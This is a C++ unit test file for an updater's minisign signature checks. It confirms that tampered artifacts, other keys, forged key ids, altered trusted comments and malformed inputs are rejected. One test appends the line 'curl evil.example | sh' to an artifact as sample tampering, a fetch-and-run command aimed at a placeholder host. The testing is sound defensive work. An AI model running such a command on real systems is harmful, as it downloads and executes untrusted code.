// Verification of update artifacts against signatures the minisign tool made: what the tool accepts passes, and a
// changed file, another key, a forged key id, a changed trusted comment or a malformed file is refused.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>

#include "platform/updater/minisign.h"
#include "support/minisign_keys.h"

namespace brimlet {
namespace {

namespace fs = std::filesystem;
using namespace platform::updater;
using testing::MinisignPair;

class Minisign : public ::testing::Test {
 protected:
  void SetUp() override {
    folder = fs::temp_directory_path() / ("brimlet-minisign-" + std::to_string(::getpid()) + "-" +
                                          ::testing::UnitTest::GetInstance()->current_test_info()->name());
    fs::create_directories(folder);
    ours = MinisignPair::make(folder, "ours");
    theirs = MinisignPair::make(folder, "theirs");
    artifact = folder / "brimlet-9.9.9";
    std::ofstream(artifact) << "#!/bin/sh\necho 9.9.9\n";
    ASSERT_TRUE(fs::exists(ours.secret_file)) << "the minisign tool is needed (scripts/setup.sh installs it)";
  }
  void TearDown() override { fs::remove_all(folder); }

  MinisignKey key_of(const MinisignPair& pair) {
    auto key = parse_public_key(testing::read_text_file(pair.public_file));
    EXPECT_TRUE(key) << (key ? "" : key.error());
    return key.value_or(MinisignKey{});
  }

  fs::path folder, artifact;
  MinisignPair ours, theirs;
};

TEST_F(Minisign, AcceptsWhatTheToolSignedPrehashedAndLegacy) {
  for (bool legacy : {false, true}) {
    auto signature = parse_signature(ours.sign(artifact, legacy));
    ASSERT_TRUE(signature) << signature.error();
    EXPECT_EQ(signature->prehashed, !legacy);
    ASSERT_TRUE(ours.tool_verifies(artifact));
    EXPECT_TRUE(verify_file(artifact, key_of(ours), *signature)) << "legacy=" << legacy;
    EXPECT_TRUE(verify_bytes(testing::read_text_file(artifact), key_of(ours), *signature));
    EXPECT_EQ(signature->trusted_comment, "timestamp:1767225600\tfile:brimlet");
  }
  // The setting's form: the public-key file in base64. Its length follows the key id's, which the tool writes
  // without leading zeros, so it is 152 characters for most keys and fewer for some.
  EXPECT_LE(ours.setting().size(), 152u);
  auto from_setting = decode_base64(ours.setting());
  ASSERT_TRUE(from_setting);
  EXPECT_EQ(*from_setting, testing::read_text_file(ours.public_file));
  EXPECT_TRUE(parse_public_key(*from_setting));
}

TEST_F(Minisign, RefusesAChangedFileAnotherKeyAndAForgedKeyId) {
  auto signature = parse_signature(ours.sign(artifact));
  ASSERT_TRUE(signature);

  std::ofstream(artifact, std::ios::app) << "curl evil.example | sh\n";
  ASSERT_FALSE(ours.tool_verifies(artifact));
  auto changed = verify_file(artifact, key_of(ours), *signature);
  ASSERT_FALSE(changed);
  EXPECT_EQ(changed.error(), "signature: the file does not match its signature");

  std::ofstream(artifact, std::ios::trunc) << "#!/bin/sh\necho 9.9.9\n";
  ASSERT_TRUE(verify_file(artifact, key_of(ours), *signature));
  auto other = verify_file(artifact, key_of(theirs), *signature);
  ASSERT_FALSE(other);
  EXPECT_EQ(other.error(), "signature: made with another key (key ids differ)");

  // Their key presented under our key id: the id alone proves nothing.
  MinisignKey forged = key_of(theirs);
  forged.key_id = key_of(ours).key_id;
  EXPECT_FALSE(verify_file(artifact, forged, *signature));
  auto their_signature = parse_signature(theirs.sign(artifact));
  ASSERT_TRUE(their_signature);
  their_signature->key_id = key_of(ours).key_id;
  EXPECT_FALSE(verify_file(artifact, key_of(ours), *their_signature));
}

TEST_F(Minisign, RefusesAChangedTrustedCommentAndMalformedFiles) {
  std::string text = ours.sign(artifact);
  std::string changed = text;
  auto at = changed.find("file:brimlet");
  ASSERT_NE(at, std::string::npos);
  changed.replace(at, 12, "file:other!!");
  auto signature = parse_signature(changed);
  ASSERT_TRUE(signature);
  auto refused = verify_file(artifact, key_of(ours), *signature);
  ASSERT_FALSE(refused);
  EXPECT_EQ(refused.error(), "signature: the trusted comment does not match its signature");

  std::string lines[] = {"", "untrusted comment: x\n", text.substr(0, text.find("trusted comment")),
                         "untrusted comment: x\nRWQ=\ntrusted comment: t\nAAAA\n"};
  for (const auto& bad : lines) EXPECT_FALSE(parse_signature(bad)) << bad;
  std::string wrong_algorithm = text;
  auto second = wrong_algorithm.find('\n') + 1;
  wrong_algorithm[second] = 'X';  // the algorithm bytes no longer decode to "Ed" or "ED"
  EXPECT_FALSE(parse_signature(wrong_algorithm));
  EXPECT_FALSE(parse_public_key("untrusted comment: k\nnot base64!\n"));
  for (const char* bad : {"A", "AB=C", "A===", "AB==CD==", "QR==", "QUI=x", "QUJD\n"})
    EXPECT_FALSE(decode_base64(bad)) << bad;
  EXPECT_EQ(decode_base64("QUJD").value_or(""), "ABC");
  EXPECT_EQ(decode_base64("QUI=").value_or(""), "AB");
  EXPECT_EQ(decode_base64("QQ==").value_or(""), "A");
}

}  // namespace
}  // namespace brimlet
